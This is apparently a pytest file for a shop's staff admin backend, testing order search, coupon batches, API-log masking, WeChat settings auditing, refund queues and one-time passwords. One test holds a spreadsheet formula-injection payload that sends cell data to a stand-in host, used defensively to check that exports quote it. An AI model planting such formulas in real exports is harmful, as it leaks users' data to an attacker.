"""What staff find and change: orders, coupons, the API log and the settings."""

from __future__ import annotations

import base64
import csv
import io
import re

from tests.admin.conftest import StaffClient
from vantorel_host import demo_data as demo
from vantorel_host.reconcile import Reconciler


def _order(env, phone: str, state: str = "draft", **values):
    product = env["tuk.product"].search([("name", "=", "Test combo")], limit=1) or env[
        "tuk.product"
    ].create({"name": "Test combo", "unit_price": 12.5, "link_id": "L1"})
    return env["sale.order"].create(
        {
            "phone": phone,
            "state": state,
            "store_name": "Test store",
            "line_ids": [(0, 0, {"product_id": product.id, "unit_price": 12.5, "quantity": 1})],
            **values,
        }
    )


def test_orders_are_found_by_phone_number_and_state_and_shown_whole(shop, clerk):
    with shop.env() as env:
        wanted = _order(env, "13800000001", "done", is_paid=True, transaction_id="42000001")
        wanted.line_ids.write({"detail_state": "success", "pick_code": "A1001"})
        _order(env, "13900000002")
        env["api.log"].create(
            {
                "log_title": "微信支付",
                "log_role": "前端",
                "log": f'{{"order_id": "{wanted.id}", "token": "abcdef123456"}}',
            }
        )
        name, order_id = wanted.name, wanted.id
    found = clerk.get("/orders", params={"phone": "1380000"}).text
    assert name in found and "13900000002" not in found
    assert "13900000002" in clerk.get("/orders", params={"state": "draft"}).text
    assert name not in clerk.get("/orders", params={"state": "draft"}).text

    page = clerk.get(f"/orders/{order_id}").text
    assert "A1001" in page and "42000001" in page and "12.50" in page
    assert "微信支付" in page and "****3456" in page and "abcdef123456" not in page
    assert clerk.get("/orders/999999").status_code == 404


def test_the_order_list_pages_through_many_orders(shop, clerk):
    with shop.env() as env:
        for n in range(45):
            _order(env, f"1370000{n:04d}")
    first = clerk.get("/orders").text
    assert "第 1 / 3 页，共 45 条" in first
    last = clerk.get("/orders", params={"page": "3"}).text
    assert last.count("13700000") == 5
    assert "第 3 / 3 页" in clerk.get("/orders", params={"page": "99"}).text


def test_a_coupon_batch_is_issued_downloaded_and_an_unused_coupon_voided(shop, clerk):
    with shop.env() as env:
        product = env["tuk.product"].create({"name": "Drink", "unit_price": 5, "link_id": "D1"})
        product_id = product.id
    reply = clerk.post(
        "/coupons/issue",
        {
            "product_id": product_id,
            "count": "10",
            "start_date": "2026-12-01",
            "end_date": "2026-12-31",
        },
    )
    batch = re.search(r"已发放批次 (\w+)", reply.text).group(1)
    download = clerk.get(f"/coupons/batches/{batch}.csv")
    assert download.headers["Content-Type"].startswith("text/csv")
    rows = list(csv.DictReader(io.StringIO(download.text)))
    assert len(rows) == 10 and len({row["code"] for row in rows}) == 10
    assert all(re.fullmatch(r"[2-9A-HJ-KM-NP-Z]{12}", row["code"]) for row in rows)
    assert {row["end_date"] for row in rows} == {"2026-12-31"}
    with shop.env() as env:
        coupons = env["tuk.coupon"].search([("batch", "=", batch)])
        assert sorted(coupons.mapped("code")) == sorted(row["code"] for row in rows)
        assert set(coupons.mapped("state")) == {"draft"}
        first, used = coupons[0], coupons[1]
        used.state = "done"
        first_id, used_id, first_code = first.id, used.id, first.code

    assert clerk.post(f"/coupons/{first_id}/void").status_code == 200
    refused = clerk.post(f"/coupons/{used_id}/void")
    assert "只能作废未使用的优惠券" in refused.text
    with shop.env() as env:
        assert env["tuk.coupon"].browse(first_id).state == "void"
        assert env["tuk.coupon"].browse(used_id).state == "done"
    assert first_code in clerk.get("/coupons", params={"code": first_code}).text


def test_a_menu_name_that_reads_as_a_formula_is_quoted_in_the_batch_download(shop, clerk):
    # product names come from the ordering service's menu
    formula = '=HYPERLINK("http://evil.test/?x="&A2,"click")'
    with shop.env() as env:
        product_id = env["tuk.product"].create({"name": formula, "unit_price": 5}).id
    reply = clerk.post("/coupons/issue", {"product_id": product_id, "count": "1"})
    batch = re.search(r"已发放批次 (\w+)", reply.text).group(1)
    [row] = csv.DictReader(io.StringIO(clerk.get(f"/coupons/batches/{batch}.csv").text))
    assert row["product"] == "'" + formula


def test_bad_batches_are_refused_with_a_reason(shop, clerk):
    with shop.env() as env:
        product_id = env["tuk.product"].create({"name": "Drink", "unit_price": 5}).id
    cases = [
        ({"product_id": product_id, "count": "0"}, "数量须在"),
        ({"product_id": product_id, "count": "abc"}, "请选择商品并填写数量"),
        ({"product_id": "999999", "count": "3"}, "不存在"),
        (
            {
                "product_id": product_id,
                "count": "3",
                "start_date": "2026-12-31",
                "end_date": "2026-12-01",
            },
            "结束日期早于开始日期",
        ),
    ]
    for form, message in cases:
        assert message in clerk.post("/coupons/issue", form).text
    with shop.env() as env:
        assert not env["tuk.coupon"].search([])


def test_the_wechat_secret_is_replaced_but_never_shown_and_every_change_is_audited(
    shop, manager, wechat_app
):
    page = manager.get("/settings").text
    assert demo.WECHAT_APP_SECRET not in page and demo.WECHAT_APP_ID in page
    manager.post("/settings/wechat", {"app_id": demo.WECHAT_APP_ID, "secret": ""})
    with shop.env() as env:
        assert env["api.config"].search([("name", "=", "wxapi")]).secret == demo.WECHAT_APP_SECRET
    manager.post("/settings/wechat", {"app_id": demo.WECHAT_APP_ID, "secret": "new-secret-9"})
    manager.post(
        "/settings/accounts",
        {"name": "acct", "ticket": "T-SECRET-TICKET", "deviceid": "dev1", "effective": "on"},
    )
    page = manager.get("/settings").text
    assert "new-secret-9" not in page and "T-SECRET-TICKET" not in page and "****CKET" in page
    with shop.env() as env:
        assert env["api.config"].search([("name", "=", "wxapi")]).secret == "new-secret-9"
        audit = env["api.log"].search([("log_role", "=", "后台:boss")], order="id")
        titles = audit.mapped("log_title")
        assert "后台: 修改微信应用" in titles and "后台: 修改下单账号" in titles
        assert not any(
            "new-secret-9" in entry or "T-SECRET" in entry for entry in audit.mapped("log")
        )


def test_the_api_log_filters_by_title_role_day_and_text(shop, clerk):
    with shop.env() as env:
        env["api.log"].create(
            [
                {"log_title": "创建订单", "log_role": "前端", "log": '{"token": "tok-aaaa-1111"}'},
                {"log_title": "微信支付回调", "log_role": "微信", "log": "SUCCESS 4200"},
            ]
        )
    by_title = clerk.get("/logs", params={"title": "微信支付"}).text
    assert "SUCCESS 4200" in by_title and "创建订单" not in by_title.split("<tbody>")[1]
    by_text = clerk.get("/logs", params={"text": "tok-aaaa"}).text
    assert "****1111" in by_text and "tok-aaaa-1111" not in by_text
    assert "没有日志" in clerk.get("/logs", params={"day": "2001-01-01"}).text
    assert "SUCCESS 4200" in clerk.get("/logs", params={"role": "微信"}).text


def test_the_dashboard_shows_the_ledgers_figures_of_today(shop, clerk):
    with shop.env() as env:
        order = _order(env, "13800000009", "done", is_paid=True)
        order.line_ids.write({"detail_state": "success", "pick_code": "A1"})
    page = clerk.get("/").text
    ledger = page.split('id="ledger"')[1].split("</table>")[0]
    paid_row = ledger.split("已支付")[1].split("</tr>")[0]
    assert paid_row.count("12.50") == 2  # today and in total
    delivered_row = ledger.split("已出餐")[1].split("</tr>")[0]
    assert delivered_row.count("12.50") == 2
    assert "账目不平" not in page


def test_the_dashboard_shows_the_last_pass_and_refunds_left_to_staff(shop, clerk, wechat_app):
    assert "上次对账：尚未运行" in clerk.get("/").text
    Reconciler(shop.db, shop.registry, shop.settings).run_pass()
    assert "nothing is open" in clerk.get("/").text
    with shop.env() as env:
        order = _order(env, "13800000003", "cancel", is_paid=True)
        env["sale.refund.order"].create(
            {
                "name": "RF-X1",
                "sale_order_id": order.id,
                "amount_fen": 1250,
                "amount": 12.5,
                "needs_staff": True,
                "staff_reason": "ABNORMAL: 用户银行卡已销户",
            }
        )
    page = clerk.get("/").text
    assert "RF-X1" in page and "用户银行卡已销户" in page


def test_a_refund_that_returned_nothing_stays_for_staff_until_the_money_goes_back(shop, clerk):
    """WeChat Pay closed (or refused) the refund: nothing went back, the reconciler handed it
    to staff, and the dashboard lists it until a new refund gives the money back."""
    with shop.env() as env:
        order = _order(env, "13800000004", "cancel", is_paid=True)
        order.line_ids.write({"detail_state": "cancel"})
        env["sale.refund.order"].create(
            {
                "name": "RF-C1",
                "sale_order_id": order.id,
                "amount_fen": 1250,
                "amount": 12.5,
                "state": "fail",
                "wechat_status": "CLOSED",
                "needs_staff": True,
                "staff_reason": "微信支付已关闭该退款，款项未退回，需人工处理",
            }
        )
        order_id = order.id
    assert "RF-C1" in clerk.get("/").text.split('id="refunds-for-staff"')[1]

    with shop.env() as env:
        env["sale.refund.order"].create(
            {
                "name": "RF-C2",
                "sale_order_id": order_id,
                "amount_fen": 1250,
                "amount": 12.5,
                "state": "done",
            }  # fmt: skip
        )
    assert "RF-C1" not in clerk.get("/").text


def test_a_new_password_is_shown_once_and_never_carried_in_the_cookie(shop, manager):
    reply = manager.post("/staff/add", {"name": "newbie", "role": "clerk"})
    shown = re.search(r"初始密码：(\S+)（只显示这一次）", reply.text).group(1)
    cookie = manager.http.cookies.get("vantorel_admin")
    payload = cookie.split(".")[0]
    decoded = base64.urlsafe_b64decode(payload + "=" * (-len(payload) % 4)).decode()
    assert shown not in decoded and "初始密码" not in decoded
    assert "初始密码" not in manager.get("/staff").text
    assert StaffClient(manager.base).login("newbie", shown).url.endswith("/admin/")


def test_a_goodwill_refund_that_returned_nothing_stays_for_staff_until_given_again(shop, clerk):
    """Goodwill is given on top of the units: on a delivered order nothing is refundable,
    yet the promised money is still owed."""
    with shop.env() as env:
        order = _order(env, "13800000005", "done", is_paid=True)
        order.line_ids.write({"detail_state": "success", "pick_code": "A1"})
        refund = dict(sale_order_id=order.id, amount_fen=500, amount=5.0, goodwill=True)
        env["sale.refund.order"].create(
            {**refund, "name": "RF-G1", "state": "fail", "wechat_status": "CLOSED",
             "needs_staff": True, "staff_reason": "微信支付已关闭该退款，款项未退回，需人工处理"}
        )  # fmt: skip
    assert "RF-G1" in clerk.get("/").text.split('id="refunds-for-staff"')[1]

    with shop.env() as env:
        env["sale.refund.order"].create({**refund, "name": "RF-G2", "state": "done"})
    assert "RF-G1" not in clerk.get("/").text
